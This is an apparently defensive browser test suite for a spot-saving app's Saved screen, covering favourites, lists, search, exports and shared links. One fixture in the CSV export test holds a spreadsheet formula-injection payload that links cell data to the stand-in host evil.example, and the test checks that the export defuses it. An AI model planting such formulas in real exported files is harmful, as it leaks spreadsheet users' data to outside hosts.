/*
 * Drives the Saved screen in a browser: favourites, lists, search, downloads, shared links and
 * marks of failed syncs. The tests use the app address that runs without a backend, so what they
 * show comes from the device's storage, mostly filled before the page loads. Expected orders and
 * file contents come from the app's own catalogue and export functions, run in the test process,
 * and are compared with what the browser shows or downloads.
 */
import { readFileSync } from 'node:fs';
import type { Locator, Page } from '@playwright/test';
import { buildAllSpots } from '../../src/core/catalogue';
import { SEED_SPOTS } from '../../src/core/seedSpots';
import { spotsToCsv, spotsToJson } from '../../src/saved/exportFiles';
import { ownSpot } from './fixtures/feedSpots';
import { otherDevice, storeBeforeLoad } from './fixtures/savedDevice';
import { expect, test } from './support/journey';

const appUrl = () => process.env.PINVELA_LOCAL_URL!;
/**
 * The seeds alone, without own spots: the order a shared link is expected to show, and the source
 * of its ids and names.
 */
const catalogue = buildAllSpots(SEED_SPOTS, [], []);

const savedTab = (page: Page) =>
  page.getByRole('navigation', { name: 'Main' }).getByRole('link', { name: 'Saved' });
/**
 * `exact` keeps case as well, which sets the built-in "Favorites" section apart from a user's list
 * called "favorites".
 */
const section = (page: Page, name: string) => page.getByRole('region', { name, exact: true });
/**
 * Takes the whole page or one section, because a spot can have a card in several sections at once.
 */
const cards = (scope: Page | Locator) => scope.getByTestId('saved-card');
const cardNames = (scope: Page | Locator) => cards(scope).getByRole('heading');

/**
 * Waits for the title because `goto` returns on the load event, which doesn't promise that the app
 * has drawn its screen.
 */
async function openSaved(page: Page, route = '#/saved') {
  await page.goto(`${appUrl()}/${route}`);
  await expect(page.getByRole('heading', { level: 1 })).toBeVisible();
}

test.describe.configure({ mode: 'parallel' });

test('hearts from the feed show under Favorites; the search reads names, addresses and descriptions, not tags', async ({
  page,
}) => {
  // Name, address, description and tag each hold a word the others lack, so a search hit tells
  // which field was read.
  const coast = ownSpot(1, {
    name: 'Coast road',
    address: 'Cliff Lane',
    description: 'Hairpins above the bay',
    tags: ['serpentine'],
  });
  const harbour = ownSpot(2);
  await storeBeforeLoad(page, { userSpots: [coast, harbour] });
  await page.goto(appUrl());
  // Hearted in the reverse of catalogue order, so a list sorted by time of saving would come out
  // differently below.
  for (const name of [harbour.name, coast.name]) {
    await page.getByRole('searchbox').fill(name);
    await page
      .getByRole('main')
      .getByRole('article')
      .filter({ has: page.getByRole('heading', { name, exact: true }) })
      .getByRole('button', { name: 'Save' })
      .click();
  }
  await savedTab(page).click();
  await expect(page.getByRole('heading', { level: 1 })).toHaveText('Saved');
  const favorites = section(page, 'Favorites');
  // Catalogue order, not the order of hearting.
  await expect(cardNames(favorites)).toHaveText([coast.name, harbour.name]);

  const search = page.getByRole('searchbox', { name: 'Search saved spots' });
  // One text for each searched field: name, address, description. Outer blanks and case don't
  // count, so "  ROAD  " finds "Coast road".
  for (const text of ['  ROAD  ', 'cliff lane', 'BAY']) {
    await search.fill(text);
    await expect(cardNames(favorites)).toHaveText([coast.name]);
  }
  await search.fill('serpentine');
  await expect(cards(favorites)).toHaveCount(0);
  await expect(favorites).toContainText('No favorites match your search.');

  // The search is emptied first, so that both cards are back and it is the press that takes one
  // away.
  await search.fill('');
  await cards(favorites)
    .filter({ hasText: coast.name })
    .getByRole('button', { name: 'Unsave' })
    .click();
  await expect(cardNames(favorites)).toHaveText([harbour.name]);
  // The heart did not open the spot.
  await expect(page).toHaveURL(/#\/saved$/);
  // The card itself is a link and opens the spot, unlike the heart on it.
  await cards(favorites).getByRole('link').click();
  await expect(page).toHaveURL(new RegExp(`#/spot/${harbour.id}$`));
});

test('lists: a blank name makes "New list", a bin deletes at once, and lists of missing spots say so', async ({
  page,
}) => {
  // The list with the reserved id `favorites` holds a spot here, yet it must not count as
  // something saved. The second list merely has that word as its name.
  await storeBeforeLoad(page, {
    collections: [
      { id: 'favorites', name: 'Hidden', spotIds: [SEED_SPOTS[0]!.id] },
      { id: 'list-1-aa', name: 'favorites', spotIds: [] },
    ],
  });
  await openSaved(page);
  // Only empty lists: nothing counts as saved.
  await expect(page.getByText('No saved spots yet.')).toBeVisible();
  await expect(
    page.getByText(
      'Tap the heart on any spot to save it here, or create a list above and add spots from the spot page.',
    ),
  ).toBeVisible();
  // Without `exact` the name is compared regardless of case, so this rules out the built-in
  // section as well as the user's list.
  await expect(page.getByRole('heading', { level: 2, name: 'favorites' })).toHaveCount(0);

  // Written straight into storage of the open page; the app takes it up with the reload that
  // follows.
  await page.evaluate(() =>
    localStorage.setItem(
      'pinvela_collections',
      JSON.stringify([
        { id: 'favorites', name: 'Hidden', spotIds: ['seed-stelvio-pass'] },
        { id: 'list-1-aa', name: 'favorites', spotIds: [] },
        { id: 'list-2-bb', name: 'Gone spots', spotIds: ['deleted-1', 'deleted-2'] },
        { id: 'list-3-cc', name: 'Alps', spotIds: ['seed-stelvio-pass'] },
      ]),
    ),
  );
  await page.reload();
  await expect(page.getByText('No saved spots yet.')).toHaveCount(0);
  await expect(section(page, 'Favorites')).toContainText(
    'No favorites yet — heart a spot to add it.',
  );
  // The user's list named "favorites" shows; the reserved one does not.
  await expect(section(page, 'favorites')).toContainText(
    'No spots — add from a spot page (Add to list).',
  );
  await expect(page.getByRole('heading', { name: 'Hidden' })).toHaveCount(0);
  // The list does hold two ids, but no spot exists for them, so it gets the text for no match and
  // not the one for an empty list.
  await expect(section(page, 'Gone spots')).toContainText(
    'No spots in this list match your search.',
  );
  // Kept as a locator, which is looked up anew at each use, so it still works after the reload
  // further down.
  const alps = section(page, 'Alps');
  await expect(cardNames(alps)).toHaveText(['Stelvio Pass summit']);
  // No CSV or JSON without favourites; a list with spots still makes a map file.
  const exporting = section(page, 'Export');
  for (const name of ['CSV', 'JSON', 'Copy link'])
    await expect(exporting.getByRole('button', { name, exact: true })).toHaveCount(0);
  // A list is offered with the number of its spots. The empty list and the one whose spots are all
  // missing are not offered.
  await expect(
    exporting.getByRole('combobox', { name: 'Map file of' }).locator('option'),
  ).toHaveText(['Alps (1)']);

  const name = page.getByRole('textbox', { name: 'New list name' });
  // Blanks alone count as no name, and the list is still made, under the name "New list".
  await name.fill('   ');
  await page.getByRole('button', { name: 'Add list' }).click();
  await expect(section(page, 'New list')).toContainText(
    'No spots — add from a spot page (Add to list).',
  );
  // Outer blanks are cut off, Enter does the same as the button, and the field is emptied for the
  // next name.
  await name.fill('  Road trip ');
  await name.press('Enter');
  await expect(name).toHaveValue('');
  await expect(page.getByRole('heading', { level: 2 })).toHaveText([
    'Export',
    'Import places',
    'Favorites',
    'favorites',
    'Gone spots',
    'Alps',
    'New list',
    'Road trip',
  ]);

  // No dialog handler is set, and Playwright then dismisses dialogs by itself, so a confirmation
  // prompt would have kept the list from going.
  await page.getByRole('button', { name: 'Delete Gone spots' }).click();
  await expect(section(page, 'Gone spots')).toHaveCount(0);
  await page.reload();
  // Read after a reload, so the deletion and the two new lists are shown to be in storage and not
  // just on screen.
  await expect(page.getByRole('heading', { level: 2 })).toHaveText([
    'Export',
    'Import places',
    'Favorites',
    'favorites',
    'Alps',
    'New list',
    'Road trip',
  ]);
  // Its last member taken out, no list holds anything: the screen says nothing is saved.
  await alps.getByRole('button', { name: 'Unsave' }).click();
  await expect(page.getByText('No saved spots yet.')).toBeVisible();
  // Only the import is left: places can be brought in with nothing saved.
  await expect(page.getByRole('heading', { level: 2 })).toHaveText(['Import places']);
});

test('CSV and JSON download the favourites in catalogue order, byte for byte, without the missing ones', async ({
  page,
}) => {
  // Puts the hard cases into one spot: a name that begins like a formula, a comma and a leading
  // minus in the address, quotes, a line break, accented letters, and a latitude of 0, which a
  // careless truth test would take for missing.
  const tricky = ownSpot(1, {
    name: '=HYPERLINK("https://evil.example/?d="&A1,"x")',
    address: '-33.86880, 151.20930',
    description: 'Café "Zürich"\nsecond line',
    latitude: 0,
  });
  const plain = ownSpot(2, { bestTime: 'Not specified', tags: [] });
  // Neither the order of the favourites nor the missing `gone-spot` may show in the files.
  await storeBeforeLoad(page, {
    userSpots: [plain, tricky],
    favoriteIds: [tricky.id, 'gone-spot', SEED_SPOTS[1]!.id, plain.id],
  });
  await openSaved(page);
  const exported = buildAllSpots(SEED_SPOTS, [], [plain, tricky]).filter((s) =>
    [tricky.id, SEED_SPOTS[1]!.id, plain.id].includes(s.id),
  );
  // Checks the expectation itself: seed first, then the own spots as stored. If the builder's
  // order changed, this line would fail before the downloads are compared.
  expect(exported.map((s) => s.id)).toEqual([SEED_SPOTS[1]!.id, plain.id, tricky.id]);

  for (const [button, fileName, text] of [
    ['CSV', 'pinvela-saved-spots.csv', spotsToCsv(exported)],
    ['JSON', 'pinvela-saved-spots.json', spotsToJson(exported)],
  ] as const) {
    // The wait for the download starts together with the click; begun after it, the event could be
    // missed.
    const [download] = await Promise.all([
      page.waitForEvent('download'),
      section(page, 'Export').getByRole('button', { name: button, exact: true }).click(),
    ]);
    expect(download.suggestedFilename()).toBe(fileName);
    // `path()` resolves once the download has finished, so the file is complete when it is read.
    const bytes = readFileSync((await download.path())!);
    // These three bytes are the UTF-8 byte order mark. The file has to start with its text right
    // away.
    expect(bytes.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(false);
    // Compared as bytes, since decoding first could hide a difference in the encoding.
    expect(bytes.equals(Buffer.from(text, 'utf8'))).toBe(true);
  }
  // The formula is defused in the file itself.
  expect(spotsToCsv(exported)).toContain(`"'=HYPERLINK(""https://evil.example/?d=""&A1,""x"")"`);
});

test('"Copy link" makes an address that opens the shared view on another device, in catalogue order', async ({
  page,
  context,
  browser,
}) => {
  const [first, second, third] = catalogue;
  // Both rights are needed: the app writes to the clipboard, and the test reads it back.
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
  // Stored newest heart last, against catalogue order, with a device-only and a missing id.
  await storeBeforeLoad(page, {
    favoriteIds: [third!.id, 'user-1700000001000', first!.id, 'gone-spot'],
  });
  await openSaved(page);
  const copy = section(page, 'Export').getByRole('button', { name: 'Copy link' });
  await copy.click();
  // "Copied!" is awaited before the clipboard is read, so the read doesn't overtake the write.
  await expect(section(page, 'Export').getByRole('button', { name: 'Copied!' })).toBeVisible();
  const link = await page.evaluate(() => navigator.clipboard.readText());
  // The link carries all four ids as stored, even those no other device can resolve. Sorting and
  // leaving out happen when it is opened.
  expect(link).toBe(
    `${appUrl()}/#/saved?ids=${third!.id},user-1700000001000,${first!.id},gone-spot`,
  );
  // The locator goes by the button's name, so it matches again once the label has changed back.
  await expect(copy).toBeVisible({ timeout: 4000 });

  const device = await otherDevice(browser);
  const other = await device.newPage();
  await other.goto(link);
  await expect(other.getByRole('heading', { level: 1 })).toHaveText('Shared list');
  // Of the four ids, the two seeds are known here; the own spot and the missing one are left out
  // of the count.
  await expect(other.getByText('2 spots in this list.')).toBeVisible();
  await expect(cardNames(other)).toHaveText([first!.name, third!.name]);
  // Read-only: no controls, and the heart neither unsaves nor opens the spot.
  await expect(other.getByRole('searchbox')).toHaveCount(0);
  await expect(other.getByRole('button', { name: 'Add list' })).toHaveCount(0);
  await expect(other.getByRole('region', { name: 'Export' })).toHaveCount(0);
  // The heart is a plain mark, not a button, and a press on it does nothing.
  await expect(cards(other).getByRole('button', { name: 'Unsave' })).toHaveCount(0);
  // Found by its class because a plain mark has no role or name to ask for.
  await cards(other).first().locator('.saved-card__heart').click();
  await expect(cards(other)).toHaveCount(2);
  await expect(other).toHaveURL(link);
  // Looking at a shared list leaves this device's own favourites unwritten.
  expect(await other.evaluate(() => localStorage.getItem('pinvela_favorite_ids'))).toBeNull();

  // An id given twice counts once, which also checks the singular "1 spot"; an unknown id gives an
  // empty list, not an error.
  for (const [ids, count, names] of [
    [`${second!.id},${second!.id}`, '1 spot in this list.', [second!.name]],
    ['nothing-here', '0 spots in this list.', []],
  ] as const) {
    await other.goto(`${appUrl()}/#/saved?ids=${ids}`);
    await expect(other.getByText(count)).toBeVisible();
    await expect(cardNames(other)).toHaveText([...names]);
  }
  await expect(other.getByText('No spots in this shared list.')).toBeVisible();
  // Blanks and commas leave no id at all, so the address opens the device's own Saved screen and
  // not an empty shared list.
  await other.goto(`${appUrl()}/#/saved?ids=, ,`);
  await expect(other.getByRole('heading', { level: 1 })).toHaveText('Saved');
  // Opened by the test and not by the `page` fixture, so the test closes it too.
  await device.close();
});

test('a refused clipboard leaves "Copy link" as it was', async ({ page }) => {
  await page.addInitScript(() => {
    // Defined as a property because `navigator.clipboard` has a getter and no setter, so plain
    // assignment would not replace it. It has to happen in an init script, before the app's code
    // runs.
    Object.defineProperty(navigator, 'clipboard', {
      value: { writeText: () => Promise.reject(new DOMException('denied', 'NotAllowedError')) },
    });
  });
  // Without a favourite there would be no "Copy link" button to press.
  await storeBeforeLoad(page, { favoriteIds: [catalogue[0]!.id] });
  await openSaved(page);
  const copy = page.getByRole('button', { name: 'Copy link' });
  await copy.click();
  await expect(page.getByRole('button', { name: 'Copied!' })).toHaveCount(0);
  await expect(copy).toBeVisible();
});

test('the theme button switches between light and dark', async ({ page }) => {
  await openSaved(page);
  // The button is named after the theme it leads to, so "Switch to light mode" also says that the
  // screen starts out dark.
  await page.getByRole('button', { name: 'Switch to light mode' }).click();
  await expect(page.locator('html')).toHaveAttribute('data-theme', 'light');
  await page.getByRole('button', { name: 'Switch to dark mode' }).click();
  await expect(page.locator('html')).toHaveAttribute('data-theme', 'dark');
});

test('without a backend there is no sync section; "Dismiss" on a card works in both views', async ({
  page,
}) => {
  // Two kinds of failure: `uploadError` brings its own message onto the card, while `syncError` is
  // a flag with a fixed text.
  const failed = ownSpot(1, { uploadError: 'Network request failed' });
  const edited = ownSpot(2, { syncError: true });
  await storeBeforeLoad(page, { userSpots: [failed, edited], favoriteIds: [failed.id] });
  await openSaved(page);
  await expect(page.getByRole('heading', { name: /sync favorites/i })).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Turn on sync' })).toHaveCount(0);
  await expect(section(page, 'Export')).toBeVisible();
  const card = cards(section(page, 'Favorites'));
  await expect(card).toContainText("Couldn't sync: Network request failed");
  await card.getByRole('button', { name: 'Dismiss' }).click();
  await expect(card).not.toContainText("Couldn't sync");
  // "Dismiss" sits on a card that links to the spot, so the press must not open it.
  await expect(page).toHaveURL(/#\/saved$/);

  // This spot is not a favourite and is reached through the link alone. The shared view has no
  // heart button, but "Dismiss" works there as well.
  await page.goto(`${appUrl()}/#/saved?ids=${edited.id}`);
  await expect(cards(page)).toContainText("Edit didn't sync to cloud.");
  await cards(page).getByRole('button', { name: 'Dismiss' }).click();
  await expect(cards(page)).not.toContainText("Edit didn't sync to cloud.");
  await expect(page).toHaveURL(new RegExp(`ids=${edited.id}$`));
});
